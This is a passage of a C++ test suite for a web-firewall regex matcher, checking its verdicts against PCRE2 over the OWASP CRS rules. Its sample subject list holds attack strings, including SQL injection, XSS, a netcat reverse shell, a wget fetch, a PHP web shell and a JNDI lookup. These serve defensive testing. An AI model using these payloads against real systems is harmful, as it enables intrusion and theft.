// rulematch_test.cpp: the group's verdicts against plain PCRE2, per pattern, over the CRS's
// patterns; the modes a pattern gets; phrases; limits; the cache.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <cctype>
#include <cstdio>
#include <cstdlib>
#include <fstream>
#include <map>
#include <memory>
#include <random>
#include <set>
#include <string>
#include <vector>

#include "crs_patterns.hpp"
#include "rulematch.hpp"

namespace
{
using namespace std::string_literals;

// Plain PCRE2 with the reference engine's options and no JIT: an independent verdict, with
// an error (a limit) counted as a match as the group counts it.
struct plain_pcre2 {
    // Null when PCRE2 refuses the pattern, so a caller has to check it before matches().
    pcre2_code* code = nullptr;
    pcre2_match_data* md = nullptr;
    pcre2_match_context* mc = nullptr;
    explicit plain_pcre2(const std::string& pattern, bool caseless = false)
    {
        int err = 0;
        PCRE2_SIZE off = 0;
        // An empty pattern is compiled as .*, which matches any value, the empty one included.
        std::string text = pattern.empty() ? ".*" : pattern;
        code = pcre2_compile(reinterpret_cast<PCRE2_SPTR>(text.data()), text.size(),
                             PCRE2_DOTALL | PCRE2_MULTILINE | (caseless ? PCRE2_CASELESS : 0), &err,
                             &off, nullptr);
        // One offset pair is enough, since only the verdict is wanted. For a pattern with groups
        // pcre2_match then returns 0 on a match, because the pairs do not fit.
        md = pcre2_match_data_create(1, nullptr);
        mc = pcre2_match_context_create(nullptr);
        // Without JIT a hard pattern could backtrack for a very long time. Past either limit
        // pcre2_match returns an error, which matches() turns into a match.
        pcre2_set_match_limit(mc, 1000000);
        pcre2_set_depth_limit(mc, 10000);
    }
    // The destructor frees all three objects, so a copy would free them twice.
    plain_pcre2(const plain_pcre2&) = delete;
    plain_pcre2& operator=(const plain_pcre2&) = delete;
    ~plain_pcre2()
    {
        pcre2_code_free(code);
        pcre2_match_data_free(md);
        pcre2_match_context_free(mc);
    }
    // Compares with NOMATCH instead of testing for a positive result: a match with too few offset
    // pairs gives 0 and a limit gives a negative error, and both have to count.
    bool matches(const std::string& s) const
    {
        int rc = pcre2_match(code, reinterpret_cast<PCRE2_SPTR>(s.data()), s.size(), 0, 0, md, mc);
        return rc != PCRE2_ERROR_NOMATCH;
    }
};

// The reference for phrase lists: a plain search with both sides lowered. Lengths come from
// std::string, so a NUL byte is compared like any other.
bool phrase_occurs(const std::vector<std::string>& phrases, const std::string& s)
{
    // Folds A to Z only and leaves bytes above 127 alone, whatever the locale; a locale-aware
    // function might fold Latin-1 letters as well.
    auto lower = [](std::string t) {
        for (char& c : t)
            if (c >= 'A' && c <= 'Z')
                c = static_cast<char>(c + 32);
        return t;
    };
    std::string ls = lower(s);
    // An empty phrase has to be skipped, because find would locate it at position 0 of any
    // subject.
    for (const std::string& p : phrases)
        if (!p.empty() && ls.find(lower(p)) != std::string::npos)
            return true;
    return false;
}

// A group built from owned texts, with its scratch and result.
struct built_group {
    // patterns, phrases and entries run in step: index i describes the same rule in all three.
    // rx() adds an empty phrase list and pm() an empty pattern to keep it so.
    std::vector<std::string> patterns;
    std::vector<std::vector<std::string>> phrases;
    std::vector<std::vector<std::string_view>> phrase_views;
    // The pattern and phrase pointers stay empty until build(). The vectors above may still grow
    // and move their strings, which would leave earlier views dangling.
    std::vector<rulematch_entry> entries;
    std::vector<rulematch_report> reports;
    rulematch_group* group = nullptr;
    rulematch_scratch* scratch = nullptr;
    rulematch_result result{};

    built_group() = default;
    built_group(const built_group&) = delete;
    built_group& operator=(const built_group&) = delete;
    ~built_group()
    {
        rulematch_result_release(&result);
        rulematch_scratch_release(scratch);
        rulematch_group_release(group);
    }
    void rx(int32_t id, std::string pattern, int32_t flags = 0)
    {
        patterns.push_back(std::move(pattern));
        phrases.emplace_back();
        entries.push_back({id, RULEMATCH_RX, flags, {}, nullptr, 0});
    }
    void pm(int32_t id, std::vector<std::string> list)
    {
        patterns.emplace_back();
        phrases.push_back(std::move(list));
        entries.push_back({id, RULEMATCH_PM, 0, {}, nullptr, 0});
    }
    // Can be called again, also after more rules were added: views and reports start afresh and
    // the old group is released, while the scratch is kept and fitted anew.
    void build(const char* cache_dir = nullptr)
    {
        phrase_views.clear();
        for (size_t i = 0; i < entries.size(); i++) {
            phrase_views.emplace_back(phrases[i].begin(), phrases[i].end());
            entries[i].pattern = patterns[i];
            // phrase_views may reallocate as it grows, but its inner vectors are then moved and
            // keep their arrays, so pointers stored for earlier entries remain valid.
            entries[i].phrases = phrase_views.back().data();
            entries[i].phrase_count = static_cast<int32_t>(phrase_views.back().size());
        }
        // On the first build group is still null here.
        rulematch_group_release(group);
        reports.clear();
        group = rulematch_group_build(entries.data(), static_cast<int>(entries.size()), cache_dir,
                                      &reports);
        ASSERT_NE(nullptr, group);
        // Created once, for values of up to 1 << 20 = 1048576 bytes, and reused by later builds.
        if (scratch == nullptr)
            scratch = rulematch_scratch_create(1 << 20);
        ASSERT_NE(nullptr, scratch);
        // Must follow the build of a new group: scanning with a scratch that was not fitted to the
        // group fails, as UnfittedScratchFailsClosed shows.
        ASSERT_EQ(0, rulematch_scratch_fit(scratch, group));
        ASSERT_EQ(0, rulematch_result_fit(&result, group));
    }
    std::set<int32_t> scan(const std::string& s)
    {
        int n = rulematch_scan(group, scratch, s.data(), static_cast<int>(s.size()), &result);
        // A failed scan returns -1 and still fills in ids, so it breaks this expectation. Tests
        // that want the failure call rulematch_scan themselves.
        EXPECT_EQ(n, result.count);
        std::set<int32_t> ids(result.ids, result.ids + result.count);
        EXPECT_EQ(ids.size(), static_cast<size_t>(result.count)) << "an id reported twice";
        return ids;
    }
};

// A subject made of a pattern's literal pieces: escapes and classes become a character they
// match, operators vanish. Many patterns match their own pieces, so the differential test
// sees matches as well as misses.
std::string pieces_of(const std::string& p)
{
    std::string out;
    for (size_t i = 0; i < p.size(); i++) {
        char c = p[i];
        // The character after the backslash is consumed here, so an escaped bracket or parenthesis
        // never reaches the branches for operators.
        if (c == '\\' && i + 1 < p.size()) {
            char e = p[++i];
            switch (e) {
            case 'd':
                out += '1';
                break;
            case 's':
            case 'W':
                out += ' ';
                break;
            case 'w':
                out += 'a';
                break;
            case 'n':
                out += '\n';
                break;
            case 'r':
                out += '\r';
                break;
            case 't':
                out += '\t';
                break;
            case 'x':
                // Two hex digits become one byte, so \x41 gives A. With fewer digits nothing is
                // added.
                if (i + 2 < p.size() && std::isxdigit(static_cast<unsigned char>(p[i + 1])) &&
                    std::isxdigit(static_cast<unsigned char>(p[i + 2]))) {
                    out += static_cast<char>(std::stoi(p.substr(i + 1, 2), nullptr, 16));
                    i += 2;
                }
                break;
            // These match a position, not a character, so they add nothing to the subject.
            case 'b':
            case 'B':
            case 'A':
            case 'z':
            case 'Z':
                break;
            // An escaped operator stands for itself: \( gives an opening parenthesis. An
            // upper-case class such as \S gives its own letter, which it matches.
            default:
                out += e;
            }
        } else if (c == '(' && i + 1 < p.size() && p[i + 1] == '?') {
            // Skips to the first colon or closing parenthesis. (?:ab) leaves ab, while (?i) and a
            // lookahead such as (?!bar) leave nothing.
            size_t end = p.find_first_of(":)", i);
            i = end == std::string::npos ? p.size() : end;
        } else if (c == '[') {
            // A class gives one character: its first member, so [a-z] gives a, or ~ for a negated
            // class as a character that is probably not listed.
            size_t j = i + 1;
            if (j < p.size() && p[j] == '^') {
                out += '~';
                j++;
            } else if (j < p.size()) {
                out += p[j] == '\\' && j + 1 < p.size() ? p[j + 1] : p[j];
            }
            // An escape is stepped over as two characters, so an escaped closing bracket does not
            // end the class early.
            while (j < p.size() && p[j] != ']')
                j += p[j] == '\\' ? 2 : 1;
            i = j;
        } else if (c == '{' && i + 1 < p.size() &&
                   std::isdigit(static_cast<unsigned char>(p[i + 1]))) {
            // A repeat count vanishes, so a{2,5} gives a single a. A brace without a digit after
            // it is a literal and is kept below. If the closing brace is missing, the rest of the
            // pattern is dropped.
            i = p.find('}', i);
            if (i == std::string::npos)
                break;
        } else if (std::string_view("()|?*+^$").find(c) == std::string_view::npos) {
            out += c == '.' ? 'a' : c;
        }
    }
    return out;
}

// Attack and ordinary values of each family, and the bytes where PCRE's and Vectorscan's
// classes could differ (VT, NEL, NBSP, Latin-1 letters) and line ends for ^ and $.
const std::vector<std::string> crafted = {
    "",
    "hello world",
    "id=42&name=alice",
    "Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36",
    "1' OR '1'='1",
    "admin'--",
    "1 UNION SELECT username, password FROM users--",
    "1; DROP TABLE users",
    "sleep(5)",
    "benchmark(1000000,md5(1))",
    "' and 1=(select count(*) from information_schema.tables)--",
    "<script>alert(1)</script>",
    "<img src=x onerror=alert(1)>",
    "javascript:alert(document.cookie)",
    "<svg/onload=alert(1)>",
    "\"><iframe src=javascript:alert(1)>",
    "; cat /etc/passwd",
    "| nc -e /bin/sh 10.0.0.1 4444",
    "$(wget http://x/y.sh)",
    "`id`",
    "../../../../etc/passwd",
    "..\\..\\windows\\win.ini",
    "http://evil.example/shell.txt?",
    "<?php system($_GET['c']); ?>",
    "O:8:\"stdClass\":1:{s:1:\"a\";}",
    "${jndi:ldap://x/a}",
    "java.lang.Runtime.getRuntime().exec(\"id\")",
    "require('child_process').exec('id')",
    "PHPSESSID=abc123",
    "multipart/form-data; boundary=----x",
    "application/x-www-form-urlencoded; charset=utf-8",
    "text/html",
    "a\n",
    "\n",
    "line1\nline2\r\n",
    "select\n1",
    "\x0b\x85\xa0\xe9\xc9\xff",
    "on\x0bload\x0b=",
    "\xe9t\xe9 caf\xc9",
    "x\0y<script>",
    "%3Cscript%3E",
    "&#x3C;script&#x3E;",
    "SELECT * FROM t WHERE a LIKE '%x%'",
    "/bin/bash -c 'echo hi'",
    "cmd.exe /c dir",
    "powershell -enc AAAA",
};

// The same seed gives the same subjects with any standard library: the output of mt19937 is fixed
// by the standard, and plain remainders are used instead of the distributions, whose results may
// differ.
std::vector<std::string> random_subjects(unsigned seed, int count)
{
    // NUL is appended on its own, so that random subjects contain it as well.
    static const std::string alphabet = "<>'\"();=&|`$ \n\r\t/\\.-_%:,{}[]*!?#@+~^aAsSeElLcCtTrRoO"
                                        "nNiIxX0123456789\x0b\x85\xa0\xe9\xc9\xff"s +
                                        std::string(1, '\0');
    static const char* words[] = {"select", "union", "script", "alert", "exec", "cat",
                                  "/etc/",  "on",    "eval",   "from",  "or",   "http:"};
    std::mt19937 rng(seed);
    std::vector<std::string> out;
    for (int k = 0; k < count; k++) {
        std::string s;
        int len = static_cast<int>(rng() % 64);
        // About one piece in eight is a whole word, so a subject of at most 63 pieces can be
        // longer than 63 bytes. A length of 0 gives an empty subject.
        for (int i = 0; i < len; i++)
            s += rng() % 8 == 0 ? std::string(words[rng() % std::size(words)])
                                : std::string(1, alphabet[rng() % alphabet.size()]);
        out.push_back(s);
    }
    return out;
}

// Runs the installed CRS patterns, grouped by file, over one common set of subjects and compares
// the group's answer with the slow references for each pattern and subject. The subjects are made
// from the patterns themselves, crafted by hand or drawn at random.
TEST(RulematchCrs, EveryPatternAgreesWithPcre2)
{
    std::vector<crs_pattern> crs = crs_read();
    ASSERT_GT(crs.size(), 200u) << "the CRS rule files are missing (modsecurity-crs)";
    std::vector<std::string> subjects = crafted;
    for (const crs_pattern& p : crs) {
        std::string s = p.pm ? p.argument : pieces_of(p.argument);
        subjects.push_back(s);
        // Text in front and a line end behind put anchors to the test: ^ no longer stands before
        // the pieces, while $ can still match ahead of the newline.
        subjects.push_back(std::string("x ").append(s).append("\n")); // not a literal first:
                                                                      // g++ 12's false -Wrestrict
        // The pieces pulled apart by more than 64 bytes, where a search for the next byte
        // takes a longer path through Vectorscan.
        std::string apart = s.substr(0, s.size() / 2);
        apart.append(100, 'q').append(s.substr(s.size() / 2));
        subjects.push_back(apart);
    }
    for (const std::string& s : random_subjects(7, 400))
        subjects.push_back(s);
    for (const std::string& s : random_subjects(8, 100)) { // values longer than 64 bytes
        // Four copies in all, so a subject needs only 17 bytes to come out at 68, past the 64
        // where the vectored database takes over.
        std::string longer = s;
        longer.append(s).append(s).append(s);
        subjects.push_back(longer);
    }

    // One group per rule file, as the evaluator will group by target and transformations.
    std::map<std::string, std::vector<size_t>> by_file;
    for (size_t i = 0; i < crs.size(); i++)
        by_file[crs[i].file].push_back(i);
    // counts is indexed by the mode value itself, so a new mode must stay below 6 or the array has
    // to grow.
    int counts[6] = {}, matches = 0, checks = 0;
    for (const auto& [file, members] : by_file) {
        SCOPED_TRACE(file);
        built_group g;
        // Indexed like crs, with only this file's regular expressions filled in. Phrase rules keep
        // a null pointer and use lists instead.
        std::vector<std::unique_ptr<plain_pcre2>> ref(crs.size());
        std::vector<std::vector<std::string>> lists(crs.size());
        for (size_t i : members) {
            // Ids start at 1, since a group refuses id 0.
            auto id = static_cast<int32_t>(i + 1);
            if (crs[i].pm) {
                lists[i] = crs_phrases(crs[i].argument);
                g.pm(id, lists[i]);
            } else {
                g.rx(id, crs[i].argument);
                ref[i] = std::make_unique<plain_pcre2>(crs[i].argument);
                ASSERT_NE(nullptr, ref[i]->code) << crs[i].argument;
            }
        }
        g.build();
        for (size_t i : members)
            counts[rulematch_mode_of(g.group, static_cast<int32_t>(i + 1))]++;
        for (const std::string& s : subjects) {
            // One scan answers for all members at once; the references below are asked one pattern
            // at a time.
            std::set<int32_t> got = g.scan(s);
            for (size_t i : members) {
                bool want = crs[i].pm ? phrase_occurs(lists[i], s) : ref[i]->matches(s);
                bool have = got.count(static_cast<int32_t>(i + 1)) == 1;
                checks++;
                // Counts the reference's matches, not the group's, so the minimum checked at the
                // end shows that the subjects really hit the patterns.
                matches += want ? 1 : 0;
                // ADD_FAILURE lets the loop go on, so one run lists all disagreements.
                if (want != have)
                    ADD_FAILURE() << crs[i].file << ":" << crs[i].line << " rule " << crs[i].rule_id
                                  << " mode "
                                  << rulematch_mode_of(g.group, static_cast<int32_t>(i + 1))
                                  << " PCRE2 " << want << " group " << have << " on \"" << s
                                  << "\"";
            }
        }
    }
    std::printf("modes: exact %d, prefilter %d, PCRE2 alone %d, phrases %d, refused %d; "
                "%d checks, %d matches\n",
                counts[RULEMATCH_EXACT], counts[RULEMATCH_PREFILTER], counts[RULEMATCH_PCRE2],
                counts[RULEMATCH_LITERAL], counts[RULEMATCH_REFUSED], checks, matches);
    // A refused pattern never runs, so its rule would silently stop matching.
    EXPECT_EQ(0, counts[RULEMATCH_REFUSED]);
    EXPECT_GT(counts[RULEMATCH_PREFILTER], 0); // the confirmation path is exercised
    // Without matches the test would pass on a matcher that reports nothing.
    EXPECT_GT(matches, 1000);
}

struct mode_case {
    const char* name;
    const char* pattern;
    int mode;
    const char* match;    // a subject PCRE2 matches
    const char* no_match; // one it does not; for a prefilter pattern, one the prefilter passes
};
// A row's position gives its id, and the test below names ids 10, 11 and 12, so new rows belong at
// the end. For foo(?!bar) the subject foobar gets past the prefilter and is turned down by PCRE2.
// a++a has no matching subject, because a++ takes all the letters and gives none back.
const mode_case mode_cases[] = {
    {"plain",         "ab+c",       RULEMATCH_EXACT,     "xabbc",   "xac"   },
    {"empty",         "",           RULEMATCH_EXACT,     "",        nullptr },
    {"dot-all",       "a.b",        RULEMATCH_EXACT,     "a\nb",    "ab"    },
    {"multiline $",   "^x$",        RULEMATCH_EXACT,     "a\nx\nb", "a\nxb" },
    {"back-ref",      "(a+)-\\1",   RULEMATCH_PREFILTER, "aa-aa",   "aa-b"  },
    {"lookahead",     "foo(?!bar)", RULEMATCH_PREFILTER, "foobaz",  "foobar"},
    {"lookbehind",    "(?<!x)y",    RULEMATCH_PREFILTER, "ay",      "xy"    },
    {"atomic",        "(?>a+)b",    RULEMATCH_PREFILTER, "aab",     "aac"   },
    {"possessive",    "a++a",       RULEMATCH_PREFILTER, nullptr,   "aaa"   },
    {"\\K",           "a\\Kb",      RULEMATCH_PCRE2,     "ab",      "ac"    },
    {"subroutine",    "(a)(?1)",    RULEMATCH_PCRE2,     "aa",      "ab"    },
    {"PCRE2 refuses", "(",          RULEMATCH_REFUSED,   nullptr,   "("     },
};

TEST(RulematchGroup, ModesAndConfirmation)
{
    built_group g;
    for (size_t i = 0; i < std::size(mode_cases); i++)
        g.rx(static_cast<int32_t>(i + 1), mode_cases[i].pattern);
    g.build();
    for (size_t i = 0; i < std::size(mode_cases); i++) {
        const mode_case& tc = mode_cases[i];
        SCOPED_TRACE(tc.name);
        auto id = static_cast<int32_t>(i + 1);
        EXPECT_EQ(tc.mode, rulematch_mode_of(g.group, id));
        if (tc.match != nullptr) {
            // Only the row's own id is looked up. All patterns share one group, and others may
            // match the same subject; the empty one matches them all.
            EXPECT_EQ(1u, g.scan(tc.match).count(id));
        }
        if (tc.no_match != nullptr) {
            EXPECT_EQ(0u, g.scan(tc.no_match).count(id));
        }
    }
    // The caller learns of each pattern that costs a PCRE2 match per value or never runs.
    std::map<int32_t, int> kinds;
    for (const rulematch_report& r : g.reports)
        kinds[r.id] = r.kind;
    EXPECT_EQ(RULEMATCH_REPORT_PCRE2_ALONE, kinds[10]);
    EXPECT_EQ(RULEMATCH_REPORT_PCRE2_ALONE, kinds[11]);
    EXPECT_EQ(RULEMATCH_REPORT_REFUSED, kinds[12]);
    // The lookups above can add no keys besides these three, so a size of 3 means that no other
    // pattern was reported.
    EXPECT_EQ(3u, kinds.size());
}

// The first entry with an id keeps it and a later one is refused, so 5 stays with the pattern a.
// The two refusals drop only their own entries; the rest of the group still works.
TEST(RulematchGroup, DuplicateAndZeroIdsAreRefused)
{
    built_group g;
    g.rx(5, "a");
    g.rx(5, "b");
    g.rx(0, "c");
    g.build();
    ASSERT_EQ(2u, g.reports.size());
    EXPECT_EQ(5, g.reports[0].id);
    EXPECT_EQ(RULEMATCH_REPORT_REFUSED, g.reports[0].kind);
    EXPECT_EQ((std::set<int32_t>{5}), g.scan("a"));
    EXPECT_EQ((std::set<int32_t>{}), g.scan("bc"));
}

struct caseless_case {
    const char* pattern;
    int32_t flags;
    const char* subject;
    bool match;
};
// An inline flag covers only its own group: (?i:a)b accepts Ab but not AB, since the b lies
// outside.
const caseless_case caseless_cases[] = {
    {"select",     0,                  "SeLeCt",    false},
    {"select",     RULEMATCH_CASELESS, "SeLeCt",    true },
    {"(?i)select", 0,                  "SELECT",    true },
    {"(?i:a)b",    0,                  "Ab",        true },
    {"(?i:a)b",    0,                  "AB",        false},
    {"\xe9t\xe9",  RULEMATCH_CASELESS, "\xc9T\xc9", false}, // ASCII folding only, as PCRE2's
    {"(a)\\1",     RULEMATCH_CASELESS, "aA",        true }, // confirmed under PCRE2_CASELESS
};

TEST(RulematchGroup, Caseless)
{
    for (const caseless_case& tc : caseless_cases) {
        SCOPED_TRACE(std::string(tc.pattern).append(" on ").append(tc.subject));
        built_group g;
        g.rx(1, tc.pattern, tc.flags);
        g.build();
        EXPECT_EQ(tc.match, g.scan(tc.subject).count(1) == 1);
        plain_pcre2 ref(tc.pattern, tc.flags & RULEMATCH_CASELESS);
        // The expectation is also held against plain PCRE2, so a mistake in the table cannot pass
        // as a property of the group.
        EXPECT_EQ(tc.match, ref.matches(tc.subject));
    }
}

struct phrase_case {
    const char* name;
    // A std::string, because a plain C string would cut the subject at its NUL byte.
    std::string subject;
    std::set<int32_t> ids;
};

TEST(RulematchGroup, Phrases)
{
    built_group g;
    g.pm(1, {"union", "select", "a.*b"}); // metacharacters are literal
    // The s suffix keeps all nine bytes around the NUL. Without it the phrase would be just null,
    // and the row "cut at NUL" would match.
    g.pm(2, {"null\0byte"s, "", "qq"});   // an empty phrase matches nothing by itself
    // An empty list is accepted, and its id must never show up.
    g.pm(3, {});
    g.rx(4, "^x");
    g.build();
    const phrase_case cases[] = {
        {"none",         "hello",         {}       },
        {"caseless",     "UnIoN",         {1}      },
        {"two phrases",  "union select",  {1}      },
        {"literal dot",  "a.*b",          {1}      },
        {"no regex",     "axxb",          {}       },
        {"NUL byte",     "a null\0byte"s, {2}      },
        {"cut at NUL",   "a null",        {}       },
        {"with a regex", "x union qq",    {1, 2, 4}},
        {"empty value",  "",              {}       },
    };
    for (const phrase_case& tc : cases) {
        SCOPED_TRACE(tc.name);
        EXPECT_EQ(tc.ids, g.scan(tc.subject));
    }
}

TEST(RulematchGroup, LimitCountsAsMatch)
{
    // Exponential backtracking into an assertion that always fails: only the limit ends it.
    // The prefilter drops the assertion, so the value reaches PCRE2.
    built_group g;
    g.rx(1, "^(a|a)+(?!)");
    g.rx(2, "^(a|a?)+\\1(?!)");
    g.build();
    ASSERT_EQ(RULEMATCH_PREFILTER, rulematch_mode_of(g.group, 1));
    ASSERT_EQ(RULEMATCH_PREFILTER, rulematch_mode_of(g.group, 2));
    // Each a can be taken in two ways, so 40 of them give 2^40 paths, about 10^12, for the first
    // pattern.
    std::string hostile(40, 'a');
    EXPECT_EQ((std::set<int32_t>{1, 2}), g.scan(hostile));
    // An ordinary value gives no ids, so the result above comes from the limit and not from
    // patterns that always report.
    EXPECT_EQ((std::set<int32_t>{}), g.scan("b"));
    rulematch_captures caps;
    // For the scan a limit counts as a match, but there are no offsets to hand out, so a capture
    // returns -1 instead.
    EXPECT_EQ(-1, rulematch_capture(g.group, g.scratch, 1, hostile.data(),
                                    static_cast<int>(hostile.size()), &caps));
}

TEST(RulematchGroup, Captures)
{
    built_group g;
    g.rx(7, "(\\w+)=(\\d+)(x)?");
    g.rx(8, "(a)(b)(c)(d)(e)(f)(g)(h)(i)(j)(k)");
    g.pm(9, {"abc"});
    g.build();
    std::string s = "q: id=42;";
    rulematch_captures caps;
    ASSERT_EQ(
        1, rulematch_capture(g.group, g.scratch, 7, s.data(), static_cast<int>(s.size()), &caps));
    // The whole match and three groups. The unused third group still counts and is marked by a
    // start of -1.
    ASSERT_EQ(4, caps.count);
    EXPECT_EQ("id=42", s.substr(caps.start[0], caps.length[0]));
    EXPECT_EQ("id", s.substr(caps.start[1], caps.length[1]));
    EXPECT_EQ("42", s.substr(caps.start[2], caps.length[2]));
    EXPECT_EQ(-1, caps.start[3]); // the optional group was not used
    EXPECT_EQ(0, rulematch_capture(g.group, g.scratch, 7, "==", 2, &caps));
    EXPECT_EQ(0, caps.count);
    // TX.0 to TX.9 only, however many groups the pattern has.
    std::string letters = "abcdefghijk";
    ASSERT_EQ(1, rulematch_capture(g.group, g.scratch, 8, letters.data(), 11, &caps));
    // The whole match and eleven groups would make 12; the result stops at 10, so index 9 is the
    // ninth group, the letter i.
    EXPECT_EQ(10, caps.count);
    EXPECT_EQ("i", letters.substr(caps.start[9], caps.length[9]));
    // -2 means there is no regular expression to capture with: 9 is a phrase list and 99 is not in
    // the group. That keeps it apart from 0, no match, and -1, a limit.
    EXPECT_EQ(-2, rulematch_capture(g.group, g.scratch, 9, "abc", 3, &caps));
    EXPECT_EQ(-2, rulematch_capture(g.group, g.scratch, 99, "abc", 3, &caps));
}

// Vectorscan 5.4.9 on AVX-512 misses these in a plain block scan; each is a byte found 64 or
// more bytes after the place its search starts.
TEST(RulematchGroup, LongGapsBeforeOneByte)
{
    built_group g;
    g.rx(1, "xy.*z");
    g.rx(2, "xy[^z]*z");
    g.rx(3, "(?:\\$(?:\\((?:\\(.*\\)|.*)\\)|\\{.*\\})|[<>]\\(.*\\))"); // a CRS RCE pattern
    g.build();
    // up to 63 bytes a value goes to the block-mode database, from 64 to the vectored one
    for (int gap : {10, 59, 60, 61, 63, 64, 100, 1000, 5000}) {
        SCOPED_TRACE(gap);
        // v is gap + 3 bytes long, so the databases change between gaps 60 and 61 (63 and 64
        // bytes). w below is gap + 4 bytes long and changes between 59 and 60. This is why the
        // list is dense there.
        std::string v = "xy";
        v.append(static_cast<size_t>(gap), 'q').append("z");
        EXPECT_EQ((std::set<int32_t>{1, 2}), g.scan(v));
        std::string w = "${a";
        w.append(static_cast<size_t>(gap), 'b').append("}");
        EXPECT_EQ((std::set<int32_t>{3}), g.scan(w));
    }
}

TEST(RulematchGroup, LongerThanTheScratchFailsClosed)
{
    built_group g;
    g.rx(1, "a");
    g.rx(2, "b");
    g.build();
    // A separate scratch, as the one in built_group takes values up to 1 << 20 bytes. Nothing else
    // owns it, so the test releases it at the end.
    rulematch_scratch* s = rulematch_scratch_create(100);
    ASSERT_EQ(0, rulematch_scratch_fit(s, g.group));
    std::string fits(100, 'a'), too_long(101, 'a');
    // Exactly 100 bytes still fit and get a true verdict, the id of a alone.
    EXPECT_EQ(1, rulematch_scan(g.group, s, fits.data(), 100, &g.result));
    EXPECT_EQ(-1, rulematch_scan(g.group, s, too_long.data(), 101, &g.result));
    EXPECT_EQ(2, g.result.count); // every id, not none
    rulematch_scratch_release(s);
}

TEST(RulematchGroup, UnfittedScratchFailsClosed)
{
    built_group small, large;
    small.rx(1, "a");
    small.build();
    for (int i = 1; i <= 40; i++)
        large.rx(i, std::string(1, 'z').append(std::to_string(i)));
    large.build();
    rulematch_scratch* s = rulematch_scratch_create(1 << 20);
    ASSERT_EQ(0, rulematch_scratch_fit(s, small.group));
    // The value q matches none of the patterns z1 to z40, so ids in the result can only come from
    // the failure. The result itself was fitted by build(), which leaves the scratch as the only
    // part that does not suit the group.
    EXPECT_EQ(-1, rulematch_scan(large.group, s, "q", 1, &large.result));
    EXPECT_EQ(40, large.result.count); // every id, not none
    rulematch_scratch_release(s);
}

struct temp_dir {
    std::string path;
    temp_dir()
    {
        // mkdtemp writes the chosen name over the X characters, so this must be a writable array
        // and not a pointer to a literal.
        char t[] = "/tmp/rulematch-test-XXXXXX";
        path = mkdtemp(t);
    }
    // Being a destructor, it also clears the directory when an ASSERT leaves the test early.
    ~temp_dir()
    {
        std::string cmd = "rm -rf '" + path + "'";
        EXPECT_EQ(0, std::system(cmd.c_str()));
    }
    std::vector<std::string> files() const
    {
        std::vector<std::string> out;
        std::string cmd = "ls '" + path + "'";
        FILE* f = popen(cmd.c_str(), "r");
        char line[512];
        while (f != nullptr && std::fgets(line, sizeof line, f) != nullptr) {
            std::string l = line;
            // Drops the newline that ls puts after each name.
            l.pop_back();
            out.push_back(path + "/" + l);
        }
        if (f != nullptr)
            pclose(f);
        return out;
    }
};

// One rule for each way of being decided: 2 needs PCRE2 to confirm its back-reference, 3 runs in
// PCRE2 alone because of \K, and 4 is a phrase list. The cache tests share this set with
// expect_verdicts, so the two must change together.
void fill(built_group* g)
{
    g->rx(1, "(?i)union\\s+select");
    g->rx(2, "(\\w+)-\\1b");
    g->rx(3, "x\\Ky");
    g->pm(4, {"etc/passwd", "win.ini"});
}

// Checks results and modes alike. A group read back from the cache with its modes mixed up could
// still get some values right.
void expect_verdicts(built_group* g)
{
    EXPECT_EQ((std::set<int32_t>{1}), g->scan("1 UNION  SELECT"));
    // The group takes ab, the back-reference repeats it after the dash, and the last b completes
    // the match.
    EXPECT_EQ((std::set<int32_t>{2}), g->scan("ab-abb"));
    EXPECT_EQ((std::set<int32_t>{}), g->scan("qy-zb")); // PCRE2 has the last word
    EXPECT_EQ((std::set<int32_t>{3, 4}), g->scan("xy /etc/passwd"));
    EXPECT_EQ(RULEMATCH_PREFILTER, rulematch_mode_of(g->group, 2));
    EXPECT_EQ(RULEMATCH_PCRE2, rulematch_mode_of(g->group, 3));
}

TEST(RulematchCache, RoundTrip)
{
    temp_dir dir;
    built_group g;
    fill(&g);
    g.build(dir.path.c_str());
    EXPECT_EQ(0, g.group->from_cache);
    ASSERT_EQ(1u, dir.files().size());
    expect_verdicts(&g);
    // The same entries again: this build must find the file written by the first one.
    g.build(dir.path.c_str());
    EXPECT_EQ(1, g.group->from_cache);
    EXPECT_NE(nullptr, g.group->block); // the short values' database comes back with it
    expect_verdicts(&g);
    // The PCRE2-alone pattern is reported from the cache too.
    ASSERT_EQ(1u, g.reports.size());
    EXPECT_EQ(3, g.reports[0].id);

    // Another pattern set is another key: the old file is not read for it.
    built_group other;
    fill(&other);
    other.rx(5, "zzz");
    other.build(dir.path.c_str());
    EXPECT_EQ(0, other.group->from_cache);
    // The second set adds a file and leaves the first in place.
    EXPECT_EQ(2u, dir.files().size());
    EXPECT_EQ((std::set<int32_t>{5}), other.scan("zzz"));
}

TEST(RulematchCache, DamagedFileIsRebuilt)
{
    enum damage : int { FLIP_MODE = 1, FLIP_DATABASE = 2, TRUNCATE = 3, EMPTY = 4 };
    for (int how : {FLIP_MODE, FLIP_DATABASE, TRUNCATE, EMPTY}) {
        SCOPED_TRACE(how);
        // A new directory for each kind of damage, so that files().at(0) is the file just written.
        temp_dir dir;
        built_group g;
        fill(&g);
        g.build(dir.path.c_str());
        std::string file = dir.files().at(0);
        std::string bytes;
        {
            std::ifstream in(file, std::ios::binary);
            bytes.assign(std::istreambuf_iterator<char>(in), {});
        }
        ASSERT_GT(bytes.size(), 100u);
        // Has to follow the layout of the cache file: if its header changes size, the flip below
        // no longer hits the modes.
        const size_t modes_at = 48; // after the header
        switch (how) {
        case FLIP_MODE:
            bytes[modes_at] ^= 0x40;
            break;
        case FLIP_DATABASE:
            bytes[bytes.size() / 2] ^= 0x01;
            break;
        case TRUNCATE:
            bytes.resize(bytes.size() - 7);
            break;
        case EMPTY:
            bytes.clear();
            break;
        }
        {
            std::ofstream out(file, std::ios::binary | std::ios::trunc);
            out << bytes;
        }
        g.build(dir.path.c_str());
        // The damage must be noticed and the patterns compiled again; a group loaded from these
        // bytes could give wrong verdicts without any error.
        EXPECT_EQ(0, g.group->from_cache);
        expect_verdicts(&g);
        g.build(dir.path.c_str()); // the rebuild rewrote a good file
        EXPECT_EQ(1, g.group->from_cache);
        expect_verdicts(&g);
    }
}

// A cache that cannot be written costs only the saving: the group is still built and gives its
// usual verdicts, and the caller learns of it through a report.
TEST(RulematchCache, UnwritableDirectoryIsReported)
{
    built_group g;
    fill(&g);
    g.build("/nonexistent-rulematch-dir");
    EXPECT_EQ(0, g.group->from_cache);
    bool reported = false;
    // The report is searched for by kind, because the list also holds the one for rule 3, which
